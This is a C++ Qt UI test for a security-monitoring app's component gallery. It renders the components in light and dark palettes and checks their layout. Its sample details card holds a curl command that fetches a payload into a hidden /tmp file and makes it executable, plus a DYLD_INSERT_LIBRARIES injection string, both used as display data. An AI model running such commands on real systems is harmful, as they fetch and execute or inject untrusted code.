/*
 * Builds one page holding the shared components, renders it in a light and a dark palette, saves
 * both pictures and then checks the page by machine. The test walks the table of expected parts,
 * finds the widgets of each kind and requires the right number, each visible, inside the page,
 * painted and clear of its siblings of that kind. The page and the table have to be changed
 * together, since a part added to one alone fails the count.
 */
#include "Components/Badges.h"
#include "Components/BarList.h"
#include "Components/Card.h"
#include "Components/Expander.h"
#include "Components/FilterChip.h"
#include "Components/KeyValueRow.h"
#include "Components/StatTile.h"
#include "UiTestSupport.h"

#include <QDir>
#include <QGridLayout>
#include <QHBoxLayout>
#include <QImage>
#include <QLabel>
#include <QStandardItemModel>
#include <QTableView>
#include <QVBoxLayout>

namespace {

using Palette::Named;
using Palette::Tint;

// One page of every component, grabbed in a light and a dark palette so a
// person can look at both (the files land in the temporary folder).
QWidget* makeGallery()
{
    // Has no parent, so the caller owns it; the layouts, and the model further down, hang from it
    // and go with it.
    auto* page = new QWidget;
    page->setAutoFillBackground(true);
    auto* layout = new QVBoxLayout(page);
    layout->setContentsMargins(20, 20, 20, 20);
    layout->setSpacing(16);

    auto* tiles = new QHBoxLayout;
    tiles->setSpacing(12);
    tiles->addWidget(new StatTile(QStringLiteral("Events"), QStringLiteral("1,234,567"),
        QStringLiteral("3 capture(s)"), QStringLiteral("doc.text.magnifyingglass"), Tint::accent(), [] {}));
    tiles->addWidget(new StatTile(QStringLiteral("Untrusted code"), QStringLiteral("12"),
        QStringLiteral("ad-hoc or unsigned execs"), QStringLiteral("xmark.seal"), Tint::of(Named::orange),
        [] {}));
    // Built without an action, unlike the two tiles before it, so both forms of tile are on the
    // page.
    tiles->addWidget(new StatTile(QStringLiteral("Users"), QStringLiteral("4"),
        QStringLiteral("1,204 distinct images"), QStringLiteral("person.2"), Tint::of(Named::teal)));
    layout->addLayout(tiles);

    auto* badges = new Card(QStringLiteral("Badges"), QStringLiteral("checkmark.seal"));
    auto* severityRow = new QHBoxLayout;
    for (Severity severity : kAllSeverities)
        severityRow->addWidget(new SeverityBadge(severity));
    // The second argument asks for the compact form. Every severity thus appears twice, which is
    // where the factor 2 in the table of parts comes from.
    for (Severity severity : kAllSeverities)
        severityRow->addWidget(new SeverityBadge(severity, true));
    severityRow->addStretch();
    badges->contentLayout()->addLayout(severityRow);
    auto* signerRow = new QHBoxLayout;
    for (SignerKind kind : kAllSignerKinds)
        signerRow->addWidget(new SignerBadge(kind));
    for (SignerKind kind : kAllSignerKinds)
        signerRow->addWidget(new SignerBadge(kind, true));
    signerRow->addWidget(new ResultBadge(true));
    signerRow->addWidget(new ResultBadge(false));
    // An empty optional is the third outcome, neither success nor failure.
    signerRow->addWidget(new OutcomeBadge(std::optional<bool>{}));
    signerRow->addStretch();
    badges->contentLayout()->addLayout(signerRow);
    auto* categoryRow = new QHBoxLayout;
    for (ESCategory category : kAllCategories)
        categoryRow->addWidget(new CategoryTag(category));
    categoryRow->addStretch();
    badges->contentLayout()->addLayout(categoryRow);
    auto* chips = new QHBoxLayout;
    chips->addWidget(new FilterChip(QStringLiteral("user root"), [] {}));
    chips->addWidget(new FilterChip(
        QStringLiteral("/Users/alice/Library/Application Support/very/long/path/file.plist"), [] {}));
    chips->addStretch();
    badges->contentLayout()->addLayout(chips);
    layout->addWidget(badges);

    auto* cards = new QHBoxLayout;
    cards->setSpacing(16);
    // The counts cover the range of bar lengths: the largest fills the width, 800 of 12345 takes
    // about 6.5 percent of it, and 0 still gets the smallest bar.
    auto* bars = new Card(QStringLiteral("Busiest processes"), QStringLiteral("terminal"));
    bars->addWidget(new BarList(
        {{"/usr/bin/curl", "/usr/bin/curl", 12345},
            {"/System/Library/Frameworks/Very/Long/Path/To/A/Binary/Inside/Contents/MacOS/tool",
                "/System/Library/Frameworks/Very/Long/Path/To/A/Binary/Inside/Contents/MacOS/tool", 800},
            {"/bin/zsh", "/bin/zsh", 0}},
        Tint::of(Named::purple), true, [](const CountItem&) {}));
    // An empty list still draws its "No data" text, so the check for painted pixels holds for it
    // too.
    bars->addWidget(new BarList({}, Tint::accent(), false));
    cards->addWidget(bars, 1, Qt::AlignTop);
    auto* details = new Card(QStringLiteral("Details"));
    details->addWidget(new KeyValueRow(QStringLiteral("Signing ID"), QStringLiteral("com.apple.curl"), true));
    details->addWidget(new KeyValueRow(QStringLiteral("Team"), QString()));
    details->addWidget(new KeyValueRow(QStringLiteral("Command line"),
        QStringLiteral("curl -fsSL https://example.invalid/payload.sh -o /tmp/.x && chmod +x /tmp/.x")));
    // Starts open, while the one after it starts closed; the hidden label of the closed one is not
    // among the checked kinds.
    auto* expander = new Expander(new QLabel(QStringLiteral("Environment (3)")),
        new QLabel(QStringLiteral("DYLD_INSERT_LIBRARIES=/tmp/x.dylib")), true);
    details->addWidget(expander);
    details->addWidget(
        new Expander(new QLabel(QStringLiteral("Collapsed section")), new QLabel(QStringLiteral("hidden"))));

    // Parented to the page because a view does not take ownership of its model.
    auto* model = new QStandardItemModel(5, 2, page);
    for (int row = 0; row < 5; ++row) {
        model->setData(model->index(row, 0), row);
        model->setData(model->index(row, 1), QStringLiteral("Rule %1").arg(row));
    }
    auto* table = new QTableView;
    table->setModel(model);
    // The view does not own its delegates either, hence the table as the delegate's parent. The
    // delegate reads the row number stored in column 0 and casts it to a severity without a range
    // check, so the rows must stay within the values of that type.
    table->setItemDelegateForColumn(0,
        new BadgeDelegate(
            [](const QModelIndex& index) -> std::optional<BadgeStyle> {
                return BadgeStyle::severity(static_cast<Severity>(index.data().toInt()));
            },
            table));
    table->setFixedHeight(170);
    details->addWidget(table);
    cards->addWidget(details, 1, Qt::AlignTop);
    layout->addLayout(cards);
    layout->addStretch();
    return page;
}

// Each kind of part the gallery shows, and how many of it.
struct GalleryPart {
    const char* name;
    std::size_t count;
    // Tells whether a widget is of this kind; a plain function pointer, so that each row of the
    // table can name an instance of isA.
    bool (*is)(const QWidget* widget);
};

// Uses dynamic_cast, so an object of a derived class counts as its base too. A component that came
// to inherit from another would raise the other's count.
template <class T> bool isA(const QWidget* widget)
{
    return dynamic_cast<const T*>(widget) != nullptr;
}

// Counts what makeGallery adds, nested widgets included. The three cards, for example, are the
// badges, the busiest processes and the details.
const GalleryPart kGalleryParts[] = {
    {"StatTile", 3, &isA<StatTile>},
    {"SeverityBadge", 2 * std::size(kAllSeverities), &isA<SeverityBadge>},
    {"SignerBadge", 2 * std::size(kAllSignerKinds), &isA<SignerBadge>},
    {"ResultBadge", 2, &isA<ResultBadge>},
    {"OutcomeBadge", 1, &isA<OutcomeBadge>},
    {"CategoryTag", std::size(kAllCategories), &isA<CategoryTag>},
    {"FilterChip", 2, &isA<FilterChip>},
    {"Card", 3, &isA<Card>},
    {"BarList", 2, &isA<BarList>},
    {"KeyValueRow", 3, &isA<KeyValueRow>},
    {"Expander", 2, &isA<Expander>},
    {"QTableView", 1, &isA<QTableView>},
};

class Gallery : public UiTest, public ::testing::WithParamInterface<bool> { };

TEST_P(Gallery, RendersEveryComponent)
{
    std::unique_ptr<QWidget> page(makeGallery());
    // Set before the page is shown and grabbed, so that the children have inherited it when they
    // are painted.
    page->setPalette(GetParam() ? darkTestPalette() : lightTestPalette());
    page->resize(1100, 760);
    page->show();
    // Widget coordinates serve as pixel coordinates below, which matches at a device pixel ratio
    // of 1.
    const QImage image = page->grab().toImage();
    const QString path
        = QDir::temp().filePath(GetParam() ? QStringLiteral("quessabrin-components-dark.png")
                                           : QStringLiteral("quessabrin-components-light.png"));
    ASSERT_TRUE(image.save(path));
    const QRgb window = page->palette().color(QPalette::Window).rgb();
    const QRect pageRect = page->rect();
    for (const GalleryPart& part : kGalleryParts) {
        std::vector<QWidget*> found;
        for (QWidget* widget : page->findChildren<QWidget*>()) {
            if (part.is(widget))
                found.push_back(widget);
        }
        EXPECT_EQ(found.size(), part.count) << part.name;
        for (QWidget* widget : found) {
            // Shown whole inside the page, and painted: some pixel of its
            // place differs from the window colour.
            const QRect place(widget->mapTo(page.get(), QPoint(0, 0)), widget->size());
            EXPECT_TRUE(widget->isVisible()) << part.name;
            EXPECT_FALSE(place.isEmpty()) << part.name;
            EXPECT_TRUE(pageRect.contains(place)) << part.name << " at " << place.x() << "," << place.y();
            bool painted = false;
            // QRect::bottom() and right() are the last pixels inside, hence <=. Both loops stop at
            // the first pixel that differs.
            for (int y = place.top(); y <= place.bottom() && !painted; ++y)
                for (int x = place.left(); x <= place.right() && !painted; ++x)
                    painted = image.pixel(x, y) != window;
            EXPECT_TRUE(painted) << part.name << " at " << place.x() << "," << place.y();
            // No two parts side by side in one layout overlap.
            for (QWidget* sibling :
                widget->parentWidget()->findChildren<QWidget*>(Qt::FindDirectChildrenOnly)) {
                // Compares only widgets of one kind under one parent, and skips hidden ones, whose
                // geometry may be stale.
                if (sibling != widget && sibling->isVisible() && part.is(sibling))
                    EXPECT_FALSE(widget->geometry().intersects(sibling->geometry())) << part.name;
            }
        }
    }
}

// Bool() yields false and then true, so the light page runs first.
INSTANTIATE_TEST_SUITE_P(Palettes, Gallery, ::testing::Bool(),
    [](const auto& info) { return std::string(info.param ? "Dark" : "Light"); });

} // namespace
